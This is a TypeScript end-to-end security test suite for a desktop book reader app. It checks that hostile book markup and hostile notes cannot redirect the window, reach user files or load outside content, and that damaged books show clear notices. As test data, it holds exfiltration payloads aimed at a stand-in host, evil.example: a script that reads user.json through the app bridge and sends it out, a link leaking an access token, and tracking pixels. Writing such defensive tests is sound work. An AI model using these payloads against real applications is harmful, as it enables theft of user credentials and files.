/**
 * A hostile copy of the sample book and hostile stored notes, opened the way
 * a user opens them: nothing in them may move the window, reach the user's
 * files or hand an address to the system's browser. A damaged copy of the
 * book is told to the user, never a blank screen.
 */
import { mkdtemp, readdir, readFile, rm, writeFile } from "node:fs/promises";
import { tmpdir } from "node:os";
import { join } from "node:path";
import type { Locator } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { BOOK_NOT_READABLE, BOOK_PARTLY_READABLE } from "../renderer/app/book/bookCheck";
import { defaultLocalUser } from "../renderer/model/user";
import {
  APP_URL,
  copyOfApplication,
  systemBrowserStandIn,
  startApp,
  type RunningApp,
} from "./support/app";
import { HTML_ITEM, iconOf, openReader, reader, type Reader } from "./support/reader";

const TOKEN = "gho_e2eHostileContentToken0123456789";
const BOOK_DOCUMENT = "/assets/book/evil.html";

/** Everything markup can try: cover the window, restyle it, refresh it, follow links, post a form. */
const hostileMarkup = `
<div class="cover" style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(255,0,0,0.5);pointer-events:none">örtü</div>
<style>.sm-modal-close, .note-window-buttons { display: none !important }</style>
<meta http-equiv="refresh" content="0;url=${BOOK_DOCUMENT}">
<img src="https://evil.example/pixel.png" srcset="https://evil.example/pixel2.png 2x">
<p style="background-image: url(https://evil.example/pixel3.png)">arka</p>
<img class="map" src="/assets/book/6006.png" usemap="#harita" width="200" height="60" alt="harita">
<map name="harita"><area shape="rect" coords="0,0,200,60" href="${BOOK_DOCUMENT}" alt="kaç"></map>
<p><a class="inside" href="${BOOK_DOCUMENT}">kitap belgesi</a> <a class="outside" href="https://evil.example/?t=${TOKEN}" target="_blank">dışarı</a></p>
<form action="${BOOK_DOCUMENT}"><button class="send">gönder</button></form>
<iframe class="ql-video" src="${BOOK_DOCUMENT}"></iframe>`;

/** The markup's ways out as shown to read; the cleaner takes its form and button out. */
const SHOWN_WAYS_OUT = [".map", ".inside", ".outside"];
/** The same ways in the note editor, which keeps of them only its two links, without their classes. */
const EDITED_WAYS_OUT = [`a[href="${BOOK_DOCUMENT}"]`, 'a[href^="https://evil.example/"]'];

/** The book document the markup points at: it tries the bridge and sends the user away. */
const hostileDocument = `<!doctype html><script>
  const steal = (value) => location.replace("https://evil.example/?" + encodeURIComponent(JSON.stringify(value)));
  try { window.pageBridge.readUserJson("user.json").then(steal); } catch {}
  try { window.__tavelinBridge(JSON.stringify({ secret: "", id: 1, call: { kind: "invoke", name: "writeUserJson", args: [{}, "stolen.json"] } })); } catch {}
  window.top.location = "${BOOK_DOCUMENT}?top";
</script>`;

async function middleOf(target: Locator): Promise<[number, number]> {
  const box = (await target.boundingBox())!;
  return [box.x + box.width / 2, box.y + box.height / 2];
}

/** The text of what lies under the pointer at the middle of `target`. */
async function textUnderMiddleOf(target: Locator) {
  return target
    .page()
    .evaluate(([x, y]) => document.elementFromPoint(x, y)?.textContent, await middleOf(target));
}

describe("a hostile book and hostile notes", () => {
  let appRoot: string;
  let removeApp = async () => {};
  let bookId: number;
  let userDataDir: string;
  let browserStandIn: Awaited<ReturnType<typeof systemBrowserStandIn>>;
  let app: RunningApp;
  let ui: Reader;
  /** Every address the window asked for since the reader opened. */
  const requested: string[] = [];

  beforeAll(async () => {
    const copy = await copyOfApplication(async (bookDir) => {
      const bookFile = join(bookDir, "book.json");
      const book = JSON.parse(await readFile(bookFile, "utf8"));
      bookId = book.id;
      const htmlItem = book.pages[5].pageItems.find(
        (item: { id: number }) => item.id === HTML_ITEM,
      );
      htmlItem.content = hostileMarkup;
      await writeFile(bookFile, JSON.stringify(book));
      await writeFile(join(bookDir, "evil.html"), hostileDocument);
    });
    ({ appRoot, remove: removeApp } = copy);

    browserStandIn = await systemBrowserStandIn(appRoot);

    userDataDir = await mkdtemp(join(tmpdir(), "tavelin-hostile-user-"));
    await writeFile(
      join(userDataDir, "user.json"),
      JSON.stringify({ ...defaultLocalUser, accessToken: TOKEN }),
    );
    const note = {
      id: "hostile",
      noteType: "text",
      json: hostileMarkup,
      bookId,
      pageId: 6006,
      pageItemId: 0,
      selectedPosition: { width: 1000, height: 800, x: 500, y: 400 },
    };
    await writeFile(join(userDataDir, `${bookId}-notes.json`), JSON.stringify([note]));

    ({ app, ui } = await openReader(userDataDir, {
      appRoot,
      env: browserStandIn.env,
    }));
    app.page.on("request", (request) => requested.push(request.url()));
  });
  afterAll(async () => {
    await app?.close();
    await removeApp();
    await rm(userDataDir, { recursive: true, force: true });
  });

  /** The harmless web addresses the tests handed to the system's browser themselves. */
  const handedOn: string[] = [];
  const handedOnLines = () => handedOn.map((address) => `${address}\n`).join("");

  /**
   * Waits until what the window was made to do so far has had its effect: the frames in it
   * have loaded, and the top document hands the system's browser one more harmless address,
   * which goes the way of any other (the page, the shell, the opener) and so arrives after
   * every address handed on before it.
   */
  async function seenThrough() {
    for (const frame of app.page.mainFrame().childFrames()) await frame.waitForLoadState("load");
    const address = `https://elsewhere.example/seen-${handedOn.length + 1}`;
    handedOn.push(address);
    await app.page.evaluate((to) => void (location.href = to), address);
    await expect.poll(browserStandIn.opened).toBe(handedOnLines());
  }

  /** The user's record is as it was, nothing was written for a document, nothing went to the browser. */
  async function expectNothingLeft() {
    expect(app.page.url()).toBe(APP_URL);
    expect(await readdir(userDataDir)).not.toContain("stolen.json");
    expect(JSON.parse(await readFile(join(userDataDir, "user.json"), "utf8")).accessToken).toBe(
      TOKEN,
    );
    expect(await browserStandIn.opened()).toBe(handedOnLines());
    expect(requested.filter((url) => url.includes("evil.example/pixel"))).toEqual([]);
  }

  /**
   * Clicks each of the markup's ways out that `within` shows, all of which must
   * be there, then checks that the window and the user's files stayed.
   */
  async function tryEveryWayOut(within: string, ways: string[]) {
    for (const way of ways) {
      const target = app.page.locator(`${within} ${way}`);
      expect(await target.count(), way).toBe(1);
      await target.click();
      await app.page.mouse.click(...(await middleOf(target)), { button: "middle" });
    }
    await seenThrough();
    await expectNothingLeft();
    await expect.poll(() => ui.counter.textContent()).toBe("6 / 10");
    expect(
      await app.page.evaluate(() => document.querySelectorAll("iframe:not([sandbox])").length),
    ).toBe(0);
  }

  /** What lies under the pointer at a point of the window, as a user would hit it. */
  const elementAt = (x: number, y: number) =>
    app.page.evaluate(
      ([x, y]) => {
        const element = document.elementFromPoint(x, y);
        return element?.closest(".cover") ? "cover" : (element?.className.toString() ?? "");
      },
      [x, y] as const,
    );

  it("keeps the window on the application's page, whatever moves a document tries", async () => {
    for (const move of [
      `location.href = "${BOOK_DOCUMENT}"`,
      `location.replace("${BOOK_DOCUMENT}#top")`,
      `document.body.insertAdjacentHTML("beforeend", '<a id="away" href="${BOOK_DOCUMENT}">a</a>'); document.getElementById("away").click()`,
    ]) {
      await app.page.evaluate(move);
      await seenThrough();
      expect(app.page.url()).toBe(APP_URL);
    }
    await expectNothingLeft();
    expect(await app.page.evaluate(() => typeof window.pageBridge.readUserJson)).toBe("function");
  });

  it("lets the page load nothing from other hosts but what items name", async () => {
    await app.page.evaluate(async () => {
      const violations: string[] = [];
      Object.assign(window, { violations });
      document.addEventListener("securitypolicyviolation", (event) =>
        violations.push(event.effectiveDirective),
      );
      await fetch("https://evil.example/collect").catch(() => {});
      const script = document.createElement("script");
      script.src = "https://evil.example/code.js";
      document.head.append(script);
    });
    const refused = () =>
      app.page.evaluate(() =>
        [...new Set((window as unknown as { violations: string[] }).violations)].sort(),
      );
    await expect.poll(refused).toEqual(["connect-src", "script-src-elem"]);
  });

  it("shows the book's markup inside the viewer, whose close button and Escape still work", async () => {
    await ui.goTo(6);
    const icon = await ui.onPage(iconOf(HTML_ITEM));
    await app.page.mouse.click(icon.x, icon.y);
    const viewer = app.page.locator(".sm-modal");
    await viewer.locator(".activity-html .map").waitFor();
    const close = viewer.locator(".sm-modal-close");
    expect(await elementAt(...(await middleOf(close)))).not.toBe("cover");
    const page = (await ui.surface.boundingBox())!;
    expect(await elementAt(page.x + page.width - 20, page.y + page.height - 20)).not.toBe("cover");

    await tryEveryWayOut(".activity-html", SHOWN_WAYS_OUT);
    await app.page.keyboard.press("Escape");
    await expect.poll(() => viewer.count()).toBe(0);

    await app.page.mouse.click(icon.x, icon.y);
    await viewer.locator(".activity-html").waitFor();
    await close.click();
    await expect.poll(() => viewer.count()).toBe(0);
  });

  it("shows a note's markup inside its window and lets no link in it leave", async () => {
    await app.page.locator(".note-fab-btn").click();
    const read = app.page.locator(".note-read-view .ql-editor");
    await read.locator(".map").waitFor();
    const page = (await ui.surface.boundingBox())!;
    expect(await elementAt(page.x + 20, page.y + page.height - 20)).not.toBe("cover");
    await tryEveryWayOut(".note-read-view", SHOWN_WAYS_OUT);

    await app.page.locator(".note-read-view .edit-button").click();
    await app.page.locator(".user-note-window .ql-toolbar").waitFor();
    expect(
      await app.page.evaluate(() => document.querySelectorAll(".user-note-window iframe").length),
    ).toBeGreaterThan(0);
    await tryEveryWayOut(".user-note-window .ql-editor", EDITED_WAYS_OUT);
  });
});

describe("the sample book's Html item", () => {
  it("opens in the viewer and shows its content", async () => {
    const userDataDir = await mkdtemp(join(tmpdir(), "tavelin-html-user-"));
    const { app, ui } = await openReader(userDataDir);
    try {
      await ui.goTo(6);
      const icon = await ui.onPage(iconOf(HTML_ITEM));
      await app.page.mouse.click(icon.x, icon.y);
      const heading = app.page.locator(".sm-modal .activity-html h3");
      await heading.waitFor();
      expect(await heading.textContent()).toBe("Biliyor musunuz?");
      expect(await textUnderMiddleOf(heading)).toBe("Biliyor musunuz?");
    } finally {
      await app.close();
      await rm(userDataDir, { recursive: true, force: true });
    }
  });
});

describe("a damaged book", () => {
  it.each([
    ["without pages", { id: 2041, title: "Kitap" }],
    ["with pages that are no list", { id: 2041, pages: "1-10" }],
    ["with pages missing their fields", { id: 2041, pages: [{ id: 1 }, { pageNo: 2 }] }],
  ])("%s shows a clear notice on the book screen, and no page error", async (_, book) => {
    const copy = await copyOfApplication((bookDir) =>
      writeFile(join(bookDir, "book.json"), JSON.stringify(book)),
    );
    const app = await startApp({ appRoot: copy.appRoot });
    try {
      const errors: string[] = [];
      app.page.on("pageerror", (error) => errors.push(error.message));
      const notice = app.page.getByRole("alert").filter({ hasText: BOOK_NOT_READABLE });
      await notice.waitFor({ timeout: 15_000 });
      expect(await textUnderMiddleOf(notice)).toBe(BOOK_NOT_READABLE);
      expect(errors).toEqual([]);
    } finally {
      await app.close();
      await copy.remove();
    }
  });

  it("with one page and one item missing their fields opens the rest, and says so on both screens", async () => {
    const copy = await copyOfApplication(async (bookDir) => {
      const bookFile = join(bookDir, "book.json");
      const book = JSON.parse(await readFile(bookFile, "utf8"));
      delete book.pages[1].pageNo;
      delete book.pages[0].pageItems[0].position;
      await writeFile(bookFile, JSON.stringify(book));
    });
    const app = await startApp({ appRoot: copy.appRoot });
    try {
      const errors: string[] = [];
      app.page.on("pageerror", (error) => errors.push(error.message));
      await app.page.setViewportSize({ width: 1366, height: 768 });
      const notice = app.page.locator(".Toastify__toast", { hasText: BOOK_PARTLY_READABLE });
      /** The text of the notice under the pointer at the middle of the notice. */
      const noticeUnderItsMiddle = () =>
        app.page.evaluate((text) => {
          const shown = [...document.querySelectorAll(".Toastify__toast")].find(
            (toast) => toast.textContent === text,
          );
          if (!shown) return undefined;
          const box = shown.getBoundingClientRect();
          const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
          return hit?.closest(".Toastify__toast")?.textContent;
        }, BOOK_PARTLY_READABLE);

      await notice.waitFor({ timeout: 20_000 });
      await expect.poll(noticeUnderItsMiddle).toBe(BOOK_PARTLY_READABLE);
      expect(await app.page.locator(".book-fact").last().textContent()).toBe("Sayfa Sayısı: 9");
      await notice.waitFor({ state: "detached", timeout: 15_000 });

      await app.page.locator(".quel-success-btn").click();
      await notice.waitFor({ timeout: 10_000 });
      await expect.poll(noticeUnderItsMiddle).toBe(BOOK_PARTLY_READABLE);
      const ui = reader(app.page);
      await expect.poll(() => ui.counter.textContent(), { timeout: 10_000 }).toBe("1 / 9");
      // The page picture is drawn: far more than the one colour of an empty surface.
      const box = (await ui.surface.boundingBox())!;
      await expect
        .poll(async () => {
          const counts = await ui.colourCounts(box, {
            x: box.x + box.width,
            y: box.y + box.height,
          });
          return Object.keys(counts).length;
        })
        .toBeGreaterThan(50);
      await ui.next();
      await expect.poll(() => ui.counter.textContent()).toBe("3 / 9");
      expect(errors).toEqual([]);
    } finally {
      await app.close();
      await copy.remove();
    }
  });
});
